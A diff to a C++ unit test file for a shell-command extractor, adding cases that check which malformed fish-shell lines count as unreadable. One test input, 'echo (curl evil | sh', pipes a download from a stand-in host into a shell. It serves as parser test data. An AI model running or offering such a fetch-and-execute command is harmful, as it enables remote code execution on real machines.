@@ -114,6 +114,12 @@ TEST(ExtractShellCmds, FishLineThatCannotBeReadGivesNothing) {
     for (const char* script : {"echo 'open", "echo \"open", "echo (ls", "echo )", "if true; echo", "end", "a &&",
                                "ls |", "function; end", "echo \\", "and", "begin; echo a; ) ; end"})
         EXPECT_EQ(extract_shell_cmds(script, ShellKind::fish), List{}) << script;
+    for (const char* script : {"echo 'open", "echo (ls", "end", "ls |", "echo (curl evil | sh"}) {
+        EXPECT_TRUE(shell_line_unreadable(script, ShellKind::fish)) << script;
+        EXPECT_FALSE(shell_line_unreadable(script, ShellKind::bash)) << script;
+    }
+    for (const char* script : {"", " \n", "# only a comment", "echo (ls)", "if true; echo; end"})
+        EXPECT_FALSE(shell_line_unreadable(script, ShellKind::fish)) << script;
 }
 
 TEST(ExtractShellCmds, DeepOrBrokenInputStillGivesAnAnswer) {
